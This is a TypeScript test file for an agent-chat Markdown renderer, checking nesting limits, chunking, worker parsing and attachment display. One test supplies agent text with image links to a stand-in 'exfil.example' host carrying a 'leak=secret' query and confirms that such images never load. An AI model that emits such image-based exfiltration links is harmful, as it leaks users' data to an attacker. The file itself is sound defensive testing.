import { act, fireEvent, render, screen } from "@testing-library/react";
import type { ReactNode } from "react";
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { createFakeBridge, type FakeBridge, installFakeBridge } from "../../../test/fixtures/fake-bridge";
import type { AgentMessage } from "../../shared/types";
import { createTranslator, I18nContext } from "../foundation";
import { AgentMarkdownBlock, plainTextChunks } from "./AgentMarkdownBlock";
import { AgentAssistantMessage, AgentTextBlock, AgentUserMessage } from "./AgentMessageViews";
import { AGENT_MARKDOWN_MAX_PIECE_LENGTH, agentMarkdownNesting, parseAgentMarkdown } from "./markdown-parse";
import { AGENT_MARKDOWN_PARSE_DEADLINE_MS } from "./markdown-parser";
import { AGENT_TYPEWRITER_MAX_LENGTH } from "./message-view-model";

const english = { locale: "en" as const, t: createTranslator("en") };
const wrap = (node: ReactNode) => <I18nContext.Provider value={english}>{node}</I18nContext.Provider>;
const inEnglish = (node: ReactNode) => render(wrap(node));

let fake: FakeBridge;
let uninstall: () => void;
beforeEach(() => {
  fake = createFakeBridge();
  uninstall = installFakeBridge(fake);
});
afterEach(() => {
  uninstall();
  vi.useRealTimers();
  vi.unstubAllGlobals();
});

const nestedList = (levels: number) =>
  Array.from({ length: levels }, (_, level) => `${"  ".repeat(level)}- level ${level + 1}`).join("\n");
const nestedQuote = (levels: number) => `${"> ".repeat(levels)}deep`;

describe("what the Markdown view parses", () => {
  it.each([
    ["20,000 '*', 'a', 20,000 '*'", `${"*".repeat(20_000)}a${"*".repeat(20_000)}`],
    ["3,000 nested quotes", nestedQuote(3000)],
    ["a list nested 500 levels", nestedList(500)],
    ["a list nested 65 levels", nestedList(65)],
    ["130 '*' around a word", `${"*".repeat(130)}a${"*".repeat(130)}`],
    ["a piece over 200 KB", `**bold** ${"x".repeat(AGENT_MARKDOWN_MAX_PIECE_LENGTH)}`],
  ])("shows %s as plain text, whole", (_name, text) => {
    const view = inEnglish(<AgentMarkdownBlock text={text} />);
    const plain = view.container.querySelector(".agent-markdown-plain");
    expect(plain?.textContent).toBe(text);
    expect(view.container.querySelector("ul, blockquote, em, strong")).toBeNull();
  });

  it("still renders 64 levels of nesting, and the pieces around a deep one, as Markdown", () => {
    const text = `**before**\n\n${nestedQuote(3000)}\n\n${nestedQuote(64)}\n\n*after*`;
    const view = inEnglish(<AgentMarkdownBlock text={text} />);
    expect(view.container.querySelector("strong")?.textContent).toBe("before");
    expect(view.container.querySelector("em")?.textContent).toBe("after");
    expect(view.container.querySelectorAll(".agent-markdown-plain")).toHaveLength(1);
    expect(view.container.querySelectorAll("blockquote")).toHaveLength(64);
  });

  it.each([
    ["a paragraph", "plain words", 0],
    ["emphasis in a paragraph", "**a _b_**", 2],
    ["a list of three levels", nestedList(3), 3],
    ["a table", "| a |\n|---|\n| 1 |", 1],
    ["quotes in a list item", "- > > x", 3],
  ])("measures the nesting of %s", (_name, text, depth) => {
    const parsed = parseAgentMarkdown(text);
    expect(parsed.kind).toBe("tree");
    if (parsed.kind === "tree") expect(agentMarkdownNesting(parsed.tree)).toBe(depth);
  });
});

describe("long plain text", () => {
  it.each([
    ["one line without spaces", "x".repeat(10_000), 2048],
    ["words", "word ".repeat(2000), 2045],
    ["lines", "a line of text\n".repeat(700), 2040],
    ["surrogate pairs", "😀".repeat(3000), 2047],
  ])("is cut into chunks of at most the size, near it, that join back to the text: %s", (_name, text, least) => {
    const chunks = plainTextChunks(text, 2048);
    expect(chunks.join("")).toBe(text);
    for (const chunk of chunks.slice(0, -1)) {
      expect(chunk.length).toBeLessThanOrEqual(2048);
      expect(chunk.length).toBeGreaterThanOrEqual(least);
      expect(/[\uD800-\uDBFF]$/.test(chunk)).toBe(false);
    }
  });

  it("shows a 1 MB line in chunks the page lays out as they come into view", () => {
    const text = "word ".repeat(200_000);
    const view = inEnglish(<AgentMarkdownBlock text={text} />);
    const plain = view.container.querySelector(".agent-markdown-plain");
    expect(plain?.textContent).toBe(text);
    expect(plain?.querySelectorAll(".agent-plain-chunk").length).toBeGreaterThan(400);
  });
});

describe("images in agent text", () => {
  it("never loads an image: it is a link to its address, opened in the browser on a click", () => {
    const view = inEnglish(
      <AgentMarkdownBlock
        text={
          "![p](https://exfil.example/pixel.png?leak=secret) ![](http://exfil.example/b.png) ![x](data:image/png;base64,AAAA)"
        }
      />,
    );
    expect(view.container.querySelector("img")).toBeNull();
    const links = [...view.container.querySelectorAll("a")];
    expect(links.map((link) => [link.textContent, link.getAttribute("href")])).toEqual([
      ["p", "https://exfil.example/pixel.png?leak=secret"],
      ["http://exfil.example/b.png", "http://exfil.example/b.png"],
    ]);
    // Not a web address: text only.
    expect(screen.getByText("x").tagName).toBe("SPAN");
    fireEvent.click(screen.getByText("p"));
    expect(fake.callsOf("openExternal")).toEqual([["https://exfil.example/pixel.png?leak=secret"]]);
  });
});

/** Stand-ins for the parse worker, each answering its requests when told to, on a later task. */
interface FakeParseWorker {
  requests: string[];
  terminated: boolean;
  answerAll(): void;
}
const fakeWorkers: FakeParseWorker[] = [];

function installFakeWorker() {
  class FakeWorker implements FakeParseWorker {
    onmessage: ((event: { data: unknown }) => void) | null = null;
    onerror: ((event: unknown) => void) | null = null;
    requests: string[] = [];
    terminated = false;
    private answers: Array<() => void> = [];
    constructor() {
      fakeWorkers.push(this);
    }
    terminate() {
      this.terminated = true;
    }
    postMessage(message: { id: number; text: string }) {
      this.requests.push(message.text);
      this.answers.push(() => this.onmessage?.({ data: { id: message.id, result: parseAgentMarkdown(message.text) } }));
    }
    answerAll() {
      for (const answer of this.answers.splice(0)) answer();
    }
  }
  vi.stubGlobal("Worker", FakeWorker);
  const askedFor = (text: string) => fakeWorkers.find((worker) => worker.requests.includes(text));
  return {
    askedFor,
    requestsFor: (text: string) => askedFor(text)?.requests ?? [],
    async answerAll() {
      await act(async () => {
        for (const worker of fakeWorkers) worker.answerAll();
      });
    },
  };
}

describe("large pieces", () => {
  it("are parsed off the page's thread: plain text first, then Markdown, one parse in flight per piece", async () => {
    const worker = installFakeWorker();
    const long = `**${"[".repeat(300)}]** ${"word ".repeat(200)}`;
    const view = inEnglish(<AgentMarkdownBlock text={long} />);
    expect(view.container.querySelector(".agent-markdown-plain")?.textContent).toBe(long);
    const requests = worker.requestsFor(long);
    expect(requests).toEqual([long]);

    // Growing while the first parse is away: parsed once that one is back, with the newest text.
    view.rerender(wrap(<AgentMarkdownBlock text={`${long} more`} />));
    view.rerender(wrap(<AgentMarkdownBlock text={`${long} more and more`} />));
    expect(requests).toHaveLength(1);
    await worker.answerAll();
    expect(view.container.querySelector("strong")).not.toBeNull();
    expect(requests).toEqual([long, `${long} more and more`]);
    await worker.answerAll();
    expect(view.container.textContent).toContain("more and more");
    expect(view.container.querySelector(".agent-markdown-plain")).toBeNull();

    // Short pieces are still parsed at once.
    view.rerender(wrap(<AgentMarkdownBlock text="*short*" />));
    expect(view.container.querySelector("em")?.textContent).toBe("short");
    expect(requests).toHaveLength(2);
  });

  it("stay plain text when the worker takes too long, and a fresh worker parses the next piece", async () => {
    vi.useFakeTimers();
    const worker = installFakeWorker();
    const slow = `_slow_ ${"[a] ".repeat(200)}`;
    const next = `_next_ ${"[b] ".repeat(200)}`;
    const view = inEnglish(
      <>
        <AgentMarkdownBlock text={slow} />
        <AgentMarkdownBlock text={next} />
      </>,
    );
    const stuck = worker.askedFor(slow);
    // One piece at a time: the next waits.
    expect(stuck?.requests.at(-1)).toBe(slow);
    expect(worker.askedFor(next)).toBeUndefined();
    await act(async () => {
      vi.advanceTimersByTime(AGENT_MARKDOWN_PARSE_DEADLINE_MS);
    });
    expect(stuck?.terminated).toBe(true);
    const fresh = worker.askedFor(next);
    expect(fresh).not.toBe(stuck);
    await worker.answerAll();
    expect([...view.container.querySelectorAll("em")].map((node) => node.textContent)).toEqual(["next"]);
    expect(view.container.querySelector(".agent-markdown-plain")?.textContent).toBe(slow);
  });
});

describe("the typewriter on long replies", () => {
  it("shows a reply over 64 KB whole, at once and when a typed reply grows past it", () => {
    vi.useFakeTimers();
    const huge = "y".repeat(AGENT_TYPEWRITER_MAX_LENGTH + 1);
    const shown = (container: HTMLElement) => container.querySelector(".agent-markdown")?.textContent ?? "";
    const whole = inEnglish(<AgentTextBlock text={huge} streaming animateOnMount />);
    expect(shown(whole.container)).toBe(huge);
    whole.unmount();

    const typed = inEnglish(<AgentTextBlock text="Starting" streaming />);
    act(() => vi.advanceTimersByTime(55));
    expect(shown(typed.container)).toBe("Star");
    typed.rerender(wrap(<AgentTextBlock text={`Starting${huge}`} streaming />));
    expect(shown(typed.container)).toBe(`Starting${huge}`);
    expect(typed.container.querySelector("[data-typing='false']")).not.toBeNull();
  });
});

describe("a user message's images", () => {
  it("load the project's own files through the app's asset path", () => {
    const message: AgentMessage = {
      id: "u1",
      role: "user",
      content: "Use these",
      createdAt: "2026-01-02T10:00:00.000Z",
      attachments: [
        { id: "a1", name: "gull.png", kind: "image", previewUrl: "veltora-asset://asset/a1/gull.png?v=h1" },
        { id: "a2", name: "clip.mp4", kind: "video", previewUrl: "veltora-asset://asset/a2/clip.mp4?v=h2" },
      ],
      events: [],
    };
    const view = inEnglish(<AgentUserMessage message={message} />);
    const images = [...view.container.querySelectorAll("img")];
    expect(images.map((image) => [image.getAttribute("src"), image.getAttribute("alt")])).toEqual([
      ["/veltora-asset/asset/a1/gull.png?v=h1", "gull.png"],
    ]);
  });
});

describe("a message that cannot be shown", () => {
  const reply = (id: string, content: string, events: AgentMessage["events"] = []): AgentMessage => ({
    id,
    role: "assistant",
    content,
    createdAt: "2026-01-02T10:00:00.000Z",
    attachments: [],
    events,
  });
  const broken = new Proxy({} as AgentMessage["events"][number], {
    get() {
      throw new Error("unreadable event");
    },
  });
  const props = { streaming: false, isLatest: true, agentCliId: "codex" as const };
  const handlers = { onConfirmAgentOperations: vi.fn(), onCancelAgentOperations: vi.fn() };

  it("shows its text plainly and leaves the other messages alone, then renders again once it changes", () => {
    vi.spyOn(console, "error").mockImplementation(() => {});
    const list = (first: AgentMessage) => (
      <div>
        <AgentAssistantMessage message={first} {...props} {...handlers} />
        <AgentUserMessage message={{ ...reply("u", "**fine**"), role: "user" }} />
      </div>
    );
    const view = inEnglish(list(reply("a", "The stored reply.", [broken])));
    const fallback = view.container.querySelector("[data-render-failed='true']");
    expect(fallback?.getAttribute("data-message-id")).toBe("a");
    expect(fallback?.textContent).toBe("The stored reply.");
    expect(view.container.querySelector("[data-message-id='u'] strong")?.textContent).toBe("fine");

    view.rerender(wrap(list(reply("a", "The *mended* reply."))));
    expect(view.container.querySelector("[data-render-failed]")).toBeNull();
    expect(view.container.querySelector("[data-message-id='a'] em")?.textContent).toBe("mended");
  });
});
